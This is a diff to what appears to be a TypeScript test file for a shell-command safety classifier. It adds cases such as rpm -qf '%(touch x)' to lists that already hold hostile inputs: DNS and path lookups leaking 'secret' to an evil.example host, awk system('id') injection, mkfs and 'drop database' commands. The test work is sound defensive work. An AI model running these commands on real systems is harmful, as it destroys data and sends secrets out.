@@ -221,7 +221,9 @@ const verdicts: Record<string, string> = {
     x=$(hostname); sort -o $x
     x=$(cat /etc/hosts); echo $x
     nice "-n 5" touch ls
-    rpm -q --qf '%{summary:expand}' x`,
+    rpm -q --qf '%{summary:expand}' x
+    rpm -qf '%(touch x)'
+    netstat -t`,
 
   'reading without end, or with effects: ask, review': String.raw`
     tail -20f /var/log/syslog
@@ -294,6 +296,7 @@ const verdicts: Record<string, string> = {
     fdisk -l /dev/mapper/../watchdog
     smartctl -a -d jmb39x,0,force /dev/sda
     df /dev/watchdog
+    findmnt -s /dev/watchdog
     lsof /net/c2VjcmV0.evil.example/x
     touch //c2VjcmV0.evil.example/x
     echo /net/c2VjcmV0.evil.example/*
@@ -312,6 +315,7 @@ const verdicts: Record<string, string> = {
     ls /var/run/../net/c2VjcmV0.evil.example/x
     docker compose -f /net/c2VjcmV0.evil.example/compose.yml ps
     ip link s eth1 name x
+    ip addr show br_netfilter
     pip show --local .bashrc
     mkfs.ext4 /dev/sdb1
     mysql -e "drop database shop"
@@ -349,6 +353,7 @@ const verdicts: Record<string, string> = {
     dig localhost/c2VjcmV0.evil.example
     nslookup -t c2VjcmV0.evil.example localhost
     arp 5ec2e7.abc.de
+    lsof -i :40001,40007
     for http_proxy in c2VjcmV0.evil.example; do curl -I localhost; done
     awk 'BEGIN{x=/[[:alpha:]/]/ /"/; system("id"); y ~ /"/}'
     awk 'BEGIN{x=/[]/]/ /"/; system("id"); y ~ /"/}'
